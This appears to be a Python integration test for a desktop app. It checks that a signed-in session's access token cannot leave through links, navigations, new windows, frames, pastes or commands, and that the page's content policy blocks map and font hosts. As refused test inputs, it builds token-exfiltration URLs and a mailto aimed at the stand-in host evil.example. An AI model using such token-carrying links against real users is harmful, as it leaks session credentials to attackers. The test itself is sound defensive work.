#!/usr/bin/python3
"""The session's last ways out of the program, in the real program of the test build at 1024x700 with
text at 1.5x, driven through its page-script seam (HALVORA_TEST_PAGE_SOCKET), with one fake Edge over
HTTPS (A, saved as "Edge A main greenhouse") whose sign-in went through the program, and the Halvora
cloud as the destination. The session's default handler of links writes each link it is given to
LAUNCH_LOG. Each step is judged on its own and prints what it saw when it fails.

 1. links: a link that carries A's token (raw, percent-encoded, in the query, path or fragment, in a
    mail) reaches no default handler, whether the page hands it to the shell's open command, navigates
    to it or opens it in a new window (an anchor's target); the open command answers why, a navigation
    and a new window show a message over the window and the page hears why; the words never show the
    token. A link without a token still reaches the default handler;
 2. a paste of A's token in quotes, for the Halvora cloud, is refused in the words of A's token alone;
 3. a command whose request the guard stopped (a sensor reset checked with the cloud, carrying A's
    token in quotes) says that the session was not sent, and why.

 4. the sign-in host: the window, a frame and a new window going to the build's sign-in host with A's
    token are refused with the same message and words as such a link, and the page stays where it was;
    a frame without a token still loads the sign-in host's page;
 5. the page's policy: an image of the map services, the web-font service's stylesheet and a font file
    are blocked, and the page hears a policy violation for each.

Every web request of the page goes to a proxy of this test on loopback (DeadProxy), which resolves no
name and answers none: whatever a failing run tries (the sign-in host, the map and font hosts), it
stays on this computer, and the proxy notes it.

    session_exits_check.py REAL_PROGRAM X11_POINTER TMP_DIR ARTIFACT_DIR LAUNCH_LOG SIGN_IN_HOST
"""
import json
import os
import re
import socketserver
import sys
import threading
import urllib.parse

HERE = os.path.dirname(os.path.abspath(__file__))
sys.path.insert(0, os.path.join(HERE, ".."))
import page_script  # noqa: E402
from edge_session_gui import end_run, PASTE_FORM, FakeEdge, Failure, Seam, Steps  # noqa: E402

real, pointer, tmp, artifacts, launch_log, sign_in_host = sys.argv[1:7]
SOCKET = os.path.join(tmp, "page.sock")
LOG = os.path.join(tmp, "real.log")
NAME_A = "Edge A main greenhouse"
NOT_OPENED = "A link was not opened"
LINK_WORDS = ("a link was not opened: it carries your session's access token, which Halvora Desktop sends only to "
              "the server that issued it")
ORDINARY = "https://halvora.test/ordinary-link"
# How the page goes to an address (a JavaScript expression of it in place of %s): the window itself,
# and an anchor that opens a new window.
NAVIGATE = "location.href = %s"
NEW_WINDOW = ("(() => { const a = document.createElement('a'); a.href = %s; a.target = '_blank';"
              " document.body.append(a); a.click(); a.remove(); })()")

seam = Seam(SOCKET, pointer)
page, act, navigate, wait_for = seam.page, seam.act, seam.navigate, seam.wait_for
steps = Steps(seam, artifacts, "session-exits", LOG)
step, failures = steps, steps.failures


def launched():
    try:
        with open(launch_log, encoding="utf-8", errors="replace") as f:
            return f.read().splitlines()
    except FileNotFoundError:
        return []


def link_messages():
    """The texts of the shown messages that a link was not opened."""
    return [t for w in seam.windows() if NOT_OPENED in w["texts"] for t in w["texts"] if t != NOT_OPENED]


def dismiss_link_messages():
    for w in seam.windows():
        if NOT_OPENED in w["texts"]:
            ok = next((b for b in w["buttons"] if b["label"] in ("OK", "_OK")), None)
            if ok:
                seam.click(ok)
    wait_for("the link messages to close", 30, lambda: not link_messages())


def heard():
    return page("window.__linkHeard || []")


def listen_for_refusals():
    """What the page hears of a refused navigation, from now on (once per page)."""
    page("(window.__linkHeard || (window.__linkHeard = [], window.__halvoraNative.listen('link-not-opened', "
         "(p) => window.__linkHeard.push(p))), true)")


def refused_with_words(way, script, token):
    """Runs SCRIPT in the page and answers the problems with what followed: the message over the window and
    what the page heard must be the words of a link that carries the session, without the token."""
    problems = []
    before = len(heard())
    page(f"({script}, true)")
    shown = wait_for(f"the message over the window ({way})", 30, link_messages)
    if any(token in t for t in shown) or not any(LINK_WORDS[0].upper() + LINK_WORDS[1:] + "." == t for t in shown):
        problems.append(f"{way}: the message reads {shown}")
    got = wait_for(f"the page to hear of it ({way})", 30, lambda: heard()[before:])
    if any(g != {"message": LINK_WORDS} for g in got):
        problems.append(f"{way}: the page heard {got}")
    dismiss_link_messages()
    return problems


def step_links(token, proxy):
    problems = []
    listen_for_refusals()
    forms = {
        "in the query": f"https://evil.example/collect?t={token}",
        "percent-encoded": "https://evil.example/collect?t=" + urllib.parse.quote(token, safe=""),
        "in the path": f"https://evil.example/s/{token}/x",
        "in the fragment": f"https://evil.example/#access_token={token}",
        "in a mail": "mailto:ops@evil.example?subject=session&body=" + urllib.parse.quote(token, safe=""),
    }
    # The shell's open command: refused with words that show no token.
    for name, link in forms.items():
        ok, value = seam.invoke("plugin:shell|open", {"path": link})
        if ok or value != LINK_WORDS:
            problems.append(f"shell open, {name}: answered {ok} {str(value)[:160]}")
    # A navigation, and an anchor that opens a new window.
    ways = {
        "navigation": (NAVIGATE, forms["in the query"]),
        "new window": (NEW_WINDOW, forms["percent-encoded"]),
    }
    for way, (script, link) in ways.items():
        problems += refused_with_words(way, script % json.dumps(link), token)
    # A script's window.open, which the web view itself keeps from opening, hands nothing on either
    # (the count of links below).
    page(f"(window.open({json.dumps(forms['in the fragment'])}), true)")
    # A link without a token still opens, by both ways.
    ok, value = seam.invoke("plugin:shell|open", {"path": ORDINARY})
    if not ok:
        problems.append(f"shell open of an ordinary link answered {value}")
    page(f"(location.href = {json.dumps(ORDINARY + '?by=navigation')}, true)")
    wait_for("the ordinary links at the default handler", 30,
             lambda: ORDINARY in launched() and ORDINARY + "?by=navigation" in launched())
    opened = launched()
    if any(token in link or urllib.parse.quote(token, safe="") in link for link in opened):
        problems.append("a link with the token reached the default handler")
    if set(opened) != {ORDINARY, ORDINARY + "?by=navigation"}:
        problems.append(f"the default handler was given {[l[:80] for l in opened]}")
    # Not even a connection: WebKit would open one to a new window's host before the guard decides.
    if proxy.asked("evil.example"):
        problems.append(f"the refused links reached for their host: {proxy.asked('evil.example')}")
    if problems:
        raise Failure("; ".join(problems))


class DeadProxy(socketserver.ThreadingTCPServer):
    """The page's http proxy, on loopback (the seam's HALVORA_TEST_WEB_PROXY): it notes the first line of
    each request it is given ("CONNECT host:443 HTTP/1.1") and answers each with 502. A proxy is handed
    the host's name: WebKit resolves nothing itself, so nothing the page tries leaves this computer."""
    daemon_threads = True

    class Handler(socketserver.StreamRequestHandler):
        timeout = 10

        def handle(self):
            try:
                line = self.rfile.readline(65536)
                if line:
                    with self.server.lock:
                        self.server.lines.append(line.rstrip(b"\r\n").decode("latin-1"))
                self.wfile.write(b"HTTP/1.1 502 Bad Gateway\r\nContent-Length: 0\r\nConnection: close\r\n\r\n")
            except OSError:
                pass

    def __init__(self):
        super().__init__(("127.0.0.1", 0), DeadProxy.Handler)
        self.address = f"http://127.0.0.1:{self.server_address[1]}"
        self.lines = []
        self.lock = threading.Lock()
        threading.Thread(target=self.serve_forever, daemon=True).start()

    def asked(self, host):
        """The request lines that named HOST."""
        with self.lock:
            return [line for line in self.lines if re.search(rf"[ /]{re.escape(host)}(:\d+)?[ /]", line)]

    def close(self):
        self.shutdown()
        self.server_close()


def step_sign_in_host(token, proxy):
    if not sign_in_host:
        print("skip: this build names no sign-in host, so the window and its frames load none", flush=True)
        return
    origin = f"https://{sign_in_host}"
    problems = []
    listen_for_refusals()
    frame = ("(() => { const f = document.createElement('iframe'); f.className = 'sign-in-frame'; f.id = %s;"
             " f.src = %s; document.body.append(f); })()")
    # The window's navigation names a port of its own, so that the proxy would tell it from the frame's.
    ways = {
        "the window": (NAVIGATE, f"{origin}:4431/__/auth/handler?apiKey=x&t={token}"),
        "a frame": (frame % (json.dumps("sign-in-with"), "%s"), f"{origin}/__/auth/iframe#access_token={token}"),
        "a new window": (NEW_WINDOW, f"{origin}/?t=" + urllib.parse.quote(token, safe="")),
    }
    for way, (script, link) in ways.items():
        try:
            problems += refused_with_words(way, script % json.dumps(link), token)
        except Failure as e:
            problems.append(f"{way}: {e}")
    where = page("({ page: location.protocol + '//' + location.host,"
                 " frame: (document.getElementById('sign-in-with')?.contentDocument || {}).URL || 'not readable' })")
    if where["page"] != "halvora://localhost":
        problems.append(f"the window went to {where['page']}")
    if where["frame"] != "about:blank":
        problems.append(f"the frame with the token holds {where['frame']}")
    if proxy.asked(sign_in_host):
        problems.append(f"the sign-in host was asked for: {proxy.asked(sign_in_host)}")
    if any(token in link or urllib.parse.quote(token, safe="") in link for link in launched()):
        problems.append("an address with the token reached the default handler")
    # Without a token a frame loads the sign-in host's page: the verdicts of navigations without a
    # session stand, and the proxy is seen to take the page's requests.
    if not sign_in_page_reaches(proxy):
        problems.append("a frame without a token did not load the sign-in host's page")
    page("(document.querySelectorAll('.sign-in-frame').forEach((f) => f.remove()), true)")
    if problems:
        raise Failure("; ".join(problems))


def sign_in_page_reaches(proxy):
    """Loads the sign-in host's page in a frame, without a token, and answers whether it came to the proxy
    (as far as WebKit goes: the proxy answers no request). Once it has, what the page tried before it has
    come there too, if it ever does."""
    before = len(proxy.asked(f"{sign_in_host}:443"))
    page("(() => { const f = document.createElement('iframe'); f.className = 'sign-in-frame'; f.src = %s;"
         " document.body.append(f); return true; })()" % json.dumps(f"https://{sign_in_host}/__/auth/iframe?apiKey=probe"))
    return page_script.poll(30, lambda: len(proxy.asked(f"{sign_in_host}:443")) > before)


# What no screen of the page loads any more: tiles of the map services and the web-font service's
# stylesheet and font files. Each source was in the policy before; the hosts are the services' own.
DROPPED = [
    ("img-src", "image", "https://assets.cesium.com/halvora-test/0/0/0.png"),
    ("img-src", "image", "https://ecn.t0.tiles.virtualearth.net/tiles/a0.jpeg?g=1"),
    ("img-src", "image", "https://services.arcgisonline.com/ArcGIS/rest/services/World_Imagery/MapServer/tile/0/0/0"),
    ("style-src", "stylesheet", "https://fonts.googleapis.com/css2?family=Jura"),
    ("font-src", "font", "https://fonts.gstatic.com/s/jura/v31/halvora-test.woff2"),
]
# A hint that asks WebKit to connect ahead, which no policy directive governs.
PRECONNECT = "https://preconnect.example:8443/"


def step_dropped_hosts(proxy):
    page(r"""(() => {
        const t = window.__dropped = [];
        document.addEventListener("securitypolicyviolation",
          (e) => t.push({ uri: e.blockedURI, directive: e.effectiveDirective || e.violatedDirective }));
        const hint = document.createElement("link");
        hint.className = "dropped-host"; hint.rel = "preconnect"; hint.href = %s; document.head.append(hint);
        for (const [kind, url] of %s) {
          if (kind === "image") { const i = new Image(); i.className = "dropped-host"; i.src = url; document.body.append(i); }
          if (kind === "stylesheet") { const l = document.createElement("link"); l.className = "dropped-host"; l.rel = "stylesheet"; l.href = url; document.head.append(l); }
          if (kind === "font") new FontFace("halvora-test-font", `url(${url})`).load().catch(() => {});
        }
        return true;
    })()""" % (json.dumps(PRECONNECT), json.dumps([[kind, url] for _, kind, url in DROPPED])))

    def host(url):
        return urllib.parse.urlsplit(url).hostname

    def violated(url):
        return [v for v in page("window.__dropped") if host(v["uri"] or "") == host(url)]

    # The violation events are queued as tasks: they come a moment after the loads were refused.
    page_script.poll(30, lambda: all(violated(url) for _, _, url in DROPPED))
    problems = []
    for directive, kind, url in DROPPED:
        seen = violated(url)
        if not seen:
            problems.append(f"{kind} from {host(url)}: no policy violation (the proxy was asked {proxy.asked(host(url))})")
        elif any(v["directive"] not in (directive, directive + "-elem") for v in seen):
            problems.append(f"{kind} from {host(url)}: violated {[v['directive'] for v in seen]}, not {directive}")
        elif proxy.asked(host(url)):
            problems.append(f"{kind} from {host(url)}: blocked, yet the proxy was asked {proxy.asked(host(url))}")
    if sign_in_host and not sign_in_page_reaches(proxy):
        problems.append("the sign-in host's page, loaded after the hint, did not come to the proxy")
    if proxy.asked(host(PRECONNECT)):
        problems.append(f"the preconnect hint reached for its host: {proxy.asked(host(PRECONNECT))}")
    page("(document.querySelectorAll('.dropped-host, .sign-in-frame').forEach((e) => e.remove()), true)")
    if problems:
        raise Failure("; ".join(problems))


def paste(text, saved_origin):
    """Pastes TEXT for the Halvora cloud, once the form has read the saved Edges (SAVED_ORIGIN among
    them: it names them by their saved names); answers what the form then says."""
    navigate("/")
    navigate("/edge/sign-in")
    wait_for("the paste form", 20, lambda: page(f"!!document.querySelector({json.dumps(PASTE_FORM)})"))
    wait_for("the saved Edges in the paste form", 20, lambda: act(r"""
        const select = fieldNamed(document.querySelector(%s), /^Issued by$/);
        return [...select.options].some((o) => o.value === %s);""" % (json.dumps(PASTE_FORM), json.dumps(saved_origin))))
    act(r"""
        const form = document.querySelector(%s);
        form.closest("details") && (form.closest("details").open = true);
        typeInto(fieldNamed(form, /^Issued by$/), "cloud");
        typeInto(fieldNamed(form, /^Access token$/), %s);
        return true;""" % (json.dumps(PASTE_FORM), json.dumps(text)))
    act(r"""buttonNamed(document.querySelector(%s), /^Use this token$/).click(); return true;""" % json.dumps(PASTE_FORM))

    def outcome():
        seen = act(r"""
            const form = document.querySelector(%s);
            const summary = document.querySelector("[aria-label='Your session']");
            return { form: form ? form.innerText : "", session: summary ? summary.innerText : "",
                     busy: !!form && [...form.querySelectorAll("button")].some((b) => /Checking/.test(b.textContent)) };"""
                   % json.dumps(PASTE_FORM))
        settled = "This token was issued by" in seen["form"] or re.search(r"Signed in|pasted", seen["session"])
        return seen if settled and not seen["busy"] else None
    return wait_for("the paste's outcome", 60, outcome)


def step_quoted_paste(a, token):
    seam.sign_out()
    seen = paste(f'"{token}"', a.origin)
    expected = (f"This token was issued by {NAME_A}, so it is not used for the Halvora cloud. Paste it for {NAME_A}, "
                "or paste a token of the Halvora cloud.")
    problems = []
    if expected not in seen["form"]:
        problems.append(f'the form says "{seen["form"].strip()[:300]}", not "{expected}"')
    if "pasted for the Halvora cloud" in seen["session"]:
        problems.append(f'the session reads "{seen["session"].strip()}"')
    seam.sign_out()
    if problems:
        raise Failure("; ".join(problems))


def step_stopped_command(a, token):
    # The page's world is one trust domain: a script there can hand any text to a command.
    key = seam.start_invoke("ble_reset_device", {"serialNumber": 0xA1000001, "accessToken": f'"{token}"'})
    seam.answer_dialog("Reset sensor", "the sensor reset")
    got = wait_for("the reset's answer", 60, lambda: seam.answer(key))
    said = got.get("error")
    said = said.get("message", json.dumps(said)) if isinstance(said, dict) else str(said)
    expected = f"your session was not sent: the session was issued by {a.origin} and is not sent to https://"
    if got.get("ok") or expected not in said or token in said:
        raise Failure(f"the reset answered {json.dumps(got)[:400]}, not words with \"{expected}\"")


def main():
    os.makedirs(artifacts, exist_ok=True)
    a = FakeEdge(tmp, "A")
    proxy = DeadProxy()
    program = seam.start_program(real, LOG, web_proxy=proxy.address)
    try:
        print("== set-up: A trusted and saved and signed in to, readings go to the Halvora cloud", flush=True)
        seam.wait_for_page(program)
        # Nothing that could leave this computer is tried unless the page's requests go to the proxy.
        with open(LOG, errors="replace") as f:
            if f"web requests go through the proxy {proxy.address}" not in f.read():
                raise Failure("the program does not send its page's requests to the test's proxy")
        seam.trust(a)
        seam.save_edge(a, NAME_A)
        ok, value = seam.invoke("set_cloud_storage_target", {"projectId": "halvora-prod"})
        if not ok:
            raise Failure(f"the cloud could not be made the destination: {value}")
        token = seam.sign_in_token(a)
        step("1. links with A's token reach no default handler, and the page is told why", lambda: step_links(token, proxy))
        step("2. A's token in quotes, pasted for the cloud, is refused as A's", lambda: step_quoted_paste(a, token))
        step("3. a command the guard stopped says the session was not sent",
             lambda: step_stopped_command(a, token))
        step("4. the window, a frame and a new window go to the sign-in host with A's token nowhere, and say so",
             lambda: step_sign_in_host(token, proxy))
        step("5. the page reaches no outside host itself: no map image, web-font stylesheet or font file,"
             " and a preconnect hint connects nowhere",
             lambda: step_dropped_hosts(proxy))
    except (Failure, page_script.PageScriptError, OSError, KeyError) as e:
        failures.append(f"set-up: {e}")
        print(f"FAIL set-up: {e}", flush=True)
    finally:
        status = end_run(program, [a], failures, LOG,
                         "PASS: no link, navigation, paste or command carries the session out of the program unsaid,"
                         " and the page loads nothing from the hosts no screen uses")
        proxy.close()
    return status


if __name__ == "__main__":
    sys.exit(main())
